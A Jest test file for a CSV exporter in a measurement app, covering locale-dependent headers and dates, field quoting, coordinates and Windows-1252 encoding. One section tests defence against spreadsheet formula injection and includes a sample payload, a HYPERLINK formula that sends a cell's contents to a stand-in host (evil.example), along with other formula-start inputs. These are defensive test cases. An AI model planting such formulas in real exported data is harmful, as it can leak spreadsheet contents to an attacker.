import { parse } from 'papaparse';
import { decode } from 'iconv-lite';

import { MemoryFileSystem } from '../../platform/files/files.memory';
import { setDeviceLocaleSource } from '../../platform/locale/locale';
import type { MeasurementRecord } from '../../shared/records/MeasurementRecord';
import { setTranslationHelper } from '../../ui/i18n';
import { csvText as csvTextWith, toWindows1252, writeCsv, type CsvDateForm } from './csv';

const papaparse = async () => jest.requireActual<typeof import('papaparse')>('papaparse');
/**
 * Passes the library in, so these tests do not go through the lazy import that `csvText` uses by
 * default.
 */
const csvText = (record: MeasurementRecord, form: CsvDateForm) =>
  csvTextWith(record, form, papaparse);

/**
 * The region steers the date order of the list form and the language steers the header: 'en_DE'
 * gives English headings with the day before the month.
 */
function startWithDeviceLocale(locale: string) {
  setDeviceLocaleSource(() => locale);
  setTranslationHelper();
}

afterEach(() => {
  setDeviceLocaleSource();
  setTranslationHelper();
});

// Local times, so the texts do not depend on the machine's time zone.
const DOOR_FRAME: MeasurementRecord = {
  data: '4.5',
  date: new Date(2024, 3, 3, 14, 5, 9, 123).toISOString(),
  unit: '2',
  unitType: 'mm/m',
  inc: true,
  comment: 'Door frame',
  image: { name: 'QUORVENIX_17.jpg', uri: '/x/QUORVENIX_17.jpg', fileSize: 10 },
  video: null,
  latitude: 57.70887,
  longitude: 11.97456,
};

/**
 * Any parse error fails the test here, so a badly quoted field cannot pass as odd data.
 */
function readBack(text: string): string[][] {
  const parsed = parse<string[]>(text, { skipEmptyLines: true });
  expect(parsed.errors).toEqual([]);
  return parsed.data;
}

describe('CSV of one record', () => {
  it('writes the worked example from the list and from the detail screen', async () => {
    startWithDeviceLocale('en_DE');
    const header = ['Measurement', 'Creation date', 'Location', 'Note', 'Image', 'Video'];
    // The empty second entry only holds the place of the date, which is filled in below.
    const fields = ['4.5mm/m', '', 'Longitude:11.97456 Latitude:57.70887', 'Door frame'];
    expect(readBack(await csvText(DOOR_FRAME, 'list'))).toEqual([
      header,
      [fields[0], '03.04.2024 14:05', ...fields.slice(2), 'QUORVENIX_17.jpg', ''],
    ]);
    expect(readBack(await csvText(DOOR_FRAME, 'detail'))[1]?.[1]).toBe('3.4.2024 14:5:9');
  });

  // The moment is 5 March 2024, 9:07:03. For en_US the list form puts the month first (03.05.),
  // while the detail form gives 5.3. under both locales.
  it.each([
    ['de_DE', 'list', '05.03.2024 09:07'],
    ['en_US', 'list', '03.05.2024 09:07'],
    ['de_DE', 'detail', '5.3.2024 9:7:3'],
    ['en_US', 'detail', '5.3.2024 9:7:3'],
  ] as const)('renders the date on %s from the %s as %s', async (locale, form, expected) => {
    startWithDeviceLocale(locale);
    const record = { ...DOOR_FRAME, date: new Date(2024, 2, 5, 9, 7, 3).toISOString() };
    expect(readBack(await csvText(record, form))[1]?.[1]).toBe(expected);
  });

  it('takes the header from the active language', async () => {
    startWithDeviceLocale('de_CH');
    expect(readBack(await csvText(DOOR_FRAME, 'list'))[0]).toEqual([
      'Messwert',
      'Erstelldatum',
      'Standort',
      'Notiz',
      'Bild',
      'Video',
    ]);
  });

  it.each([
    ['a separator, a quote and a line break', 'left, "top"\r\nsecond line'],
    ['a leading blank', ' indented'],
    ['an empty note', ''],
  ])('reads a note with %s back as one field', async (_case, comment) => {
    const rows = readBack(await csvText({ ...DOOR_FRAME, comment, image: null }, 'list'));
    // Two rows show that the line break inside the note did not split the record, and six fields
    // that its comma did not split the note.
    expect(rows).toHaveLength(2);
    expect(rows[1]).toHaveLength(6);
    expect(rows[1]?.[3]).toBe(comment);
    expect(rows[1]?.slice(4)).toEqual(['', '']);
  });

  it('writes degrees without a gap and a record without position as zeros', async () => {
    const record = {
      ...DOOR_FRAME,
      data: '12.5',
      unit: '1',
      unitType: '°',
      latitude: 0,
      longitude: -0,
    };
    const row = readBack(await csvText(record, 'list'))[1];
    expect(row?.[0]).toBe('12.5°');
    // The longitude went in as -0 and must come out without a sign.
    expect(row?.[2]).toBe('Longitude:0 Latitude:0');
    const negative = { ...DOOR_FRAME, latitude: -33.8688, longitude: -151.2093 };
    expect(readBack(await csvText(negative, 'list'))[1]?.[2]).toBe(
      'Longitude:-151.2093 Latitude:-33.8688',
    );
  });
});

describe('fields a spreadsheet would run', () => {
  // The formula holds a comma and double quotes, so this case also checks that the apostrophe and
  // the CSV quoting work together.
  const formula = '=HYPERLINK("http://evil.example/?"&A1,"click")';

  // One case for each character in `FORMULA_START`; taking one out of that pattern makes its case
  // fail.
  it.each([
    ['a formula', formula],
    ['a plus', '+1+1'],
    ['a minus', '-2+3'],
    ['an at sign', '@SUM(A1)'],
    ['a tab', '\t=1+1'],
    ['a carriage return', '\r=1+1'],
  ])('writes a note that begins with %s as text', async (_case, comment) => {
    const row = readBack(await csvText({ ...DOOR_FRAME, comment }, 'list'))[1];
    // The apostrophe belongs to the field's value, so unlike the CSV quotes it is still there
    // after parsing.
    expect(row?.[3]).toBe(`'${comment}`);
  });

  it('marks photo and video names too, and leaves a negative reading a number', async () => {
    const record = {
      ...DOOR_FRAME,
      data: '-1.5',
      unit: '1',
      unitType: '°',
      image: { name: '=cmd.jpg', uri: '/x/=cmd.jpg', fileSize: 1 },
      video: { name: '@v.mp4', uri: '/x/@v.mp4', fileSize: 1 },
    };
    const row = readBack(await csvText(record, 'list'))[1];
    // A note that begins with a minus gets an apostrophe, but the reading column does not pass
    // through `asSpreadsheetText`.
    expect(row?.[0]).toBe('-1.5°');
    expect(row?.slice(4)).toEqual(["'=cmd.jpg", "'@v.mp4"]);
  });

  // Only the first character counts: "a=b" has its sign further in, " =1" begins with a blank, and
  // "'quoted" gets no second apostrophe.
  it.each([["it's = fine"], ['a=b'], [' =1'], ["'quoted"]])(
    'leaves the note %j byte for byte',
    async (comment) => {
      expect(readBack(await csvText({ ...DOOR_FRAME, comment }, 'list'))[1]?.[3]).toBe(comment);
    },
  );
});

/** The bytes as a spreadsheet on Windows reads them (Node's own decoder reads them as Latin-1). */
function asWindows1252(bytes: Uint8Array): string {
  return decode(Buffer.from(bytes), 'windows-1252');
}

function bytesOf(encoded: string): Uint8Array {
  return Uint8Array.from(encoded, (character) => character.charCodeAt(0));
}

describe('CSV file bytes', () => {
  it('writes one byte a character in Windows-1252, replacing an older file', async () => {
    startWithDeviceLocale('it_IT');
    const files = new MemoryFileSystem();
    const path = 'memory:///documents/a.csv';
    await files.writeText(path, 'older and longer text');
    const record = { ...DOOR_FRAME, unitType: '°', comment: 'Türrahmen è 5 € – 3° 👍' };
    const { unwritable } = await writeCsv(files, path, record, 'detail', papaparse);
    const bytes = await files.readBytes(path);
    expect(Array.from(bytes)).toContain(0xb0);
    expect(Array.from(bytes)).toContain(0x80);
    const rows = readBack(asWindows1252(bytes));
    expect(rows[0]?.[1]).toBe('Data creazione');
    expect(rows[1]?.[0]).toBe('4.5°');
    expect(rows[1]?.[3]).toBe('Türrahmen è 5 € – 3° ?');
    expect(unwritable).toBe(true);
  });

  it.each([
    ['Latin-1 as it is', 'Türsturz 3° ½ ÿ ©', 'Türsturz 3° ½ ÿ ©', false],
    ['the punctuation Windows-1252 adds', '3° – “check” ‘again’ — … • ™ €', null, false],
    ['letters of Windows-1252', 'Œuvre Šk Žé ƒ ž Ÿ', null, false],
    ['"?" for what it lacks, one a character', 'Preis 5 € – Łódź 👍', 'Preis 5 € – ?ód? ?', true],
    [
      'no control character but tab and line breaks',
      'a\u0000b\u0007c\td\r\ne\u007f\u0085f',
      'abc\td\r\nef',
      false,
    ],
  ])('%s', (_case, text, expected, unwritable) => {
    const encoded = toWindows1252(text);
    expect(asWindows1252(bytesOf(encoded.text))).toBe(expected ?? text);
    expect(encoded.text.length).toBe(Array.from(expected ?? text).length);
    expect(encoded.unwritable).toBe(unwritable);
  });

  it('gives every character Windows-1252 holds its own byte', () => {
    const all = asWindows1252(Uint8Array.from({ length: 256 }, (_, byte) => byte));
    // Its printable characters: the control characters are left out, and five bytes are unused.
    const printable = Array.from(all)
      .filter((character) => !/[\u0000-\u001f\u007f-\u009f\ufffd]/.test(character))
      .join('');
    expect(printable).toHaveLength(95 + 27 + 96);
    const encoded = toWindows1252(printable);
    expect(encoded.unwritable).toBe(false);
    expect(asWindows1252(bytesOf(encoded.text))).toBe(printable);
  });
});
